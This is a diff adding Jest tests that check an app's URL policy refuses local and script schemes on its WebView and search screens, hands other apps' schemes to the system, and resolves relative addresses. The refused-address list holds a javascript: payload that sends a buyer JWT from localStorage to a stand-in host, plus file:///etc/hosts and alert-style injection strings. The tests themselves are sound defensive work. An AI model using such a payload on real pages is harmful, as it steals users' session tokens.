@@ -251,6 +251,55 @@ describe.each(SCREEN_KINDS)('data of the wrong shape on the %s', (kind) => {
   );
 });
 
+// Addresses the policy refuses, as a page (or a script injected into one) might send them.
+const SCRIPT = `javascript:fetch('//other.test/'+top.localStorage.getItem('buyerjwt'))`;
+const REFUSED = [
+  SCRIPT,
+  ' JavaScript:alert(1)',
+  'java\tscript:alert(1)',
+  'data:text/html,<script>1</script>',
+  'blob:x',
+  'file:///etc/hosts',
+  'about:blank',
+];
+
+describe.each(SCREEN_KINDS)('an address the policy refuses, on the %s', (kind) => {
+  it.each(
+    REFUSED.flatMap((url) => [
+      ['goto', url, { url, title: '看看', ref_refresh: true }],
+      ['push of WebView', url, { screen_name: 'WebView', args: { url } }],
+      ['push of SearchResult', url, { screen_name: 'SearchResult', args: { url, keyword: 'x' } }],
+    ]),
+  )(
+    '"%s" with %j opens nothing and reloads nothing; the log names the kind only',
+    async (name, url, data) => {
+      jest.mocked(debugLog).mockClear();
+      const made = await send(kind, name.split(' ')[0], data);
+      expect(made.log).toEqual([]);
+      expect(logged()).toEqual([expect.stringMatching(/address refused \(local scheme\)$/)]);
+      expect(logged().join('\n')).not.toContain(url.trim().slice(0, 12));
+    },
+  );
+});
+
+describe.each(SCREEN_KINDS)('another app’s address on the %s', (kind) => {
+  it.each([
+    ['goto', { url: 'weixin://dl/business', ref_refresh: true }],
+    ['push', { screen_name: 'WebView', args: { url: 'weixin://dl/business' } }],
+  ])('"%s" hands it to the system and opens no page screen', async (action, data) => {
+    const made = await send(kind, action, data);
+    expect(made.log).toEqual([['openURL', 'weixin://dl/business']]);
+  });
+});
+
+it('a relative address of "push" of the web page screen is read against its page', async () => {
+  const made = await send('web page screen', 'push', {
+    screen_name: 'WebView',
+    args: { url: '/m/cart', title: '购物车' },
+  });
+  expect(made.log).toEqual([['push', 'WebView', { url: `${OWN}/m/cart`, title: '购物车' }]]);
+});
+
 it('wrong data is written to the debug log by the action’s name', async () => {
   await send('web page screen', 'goto', { title: 'x' });
   expect(logged()).toEqual([expect.stringContaining('"goto" ignored')]);
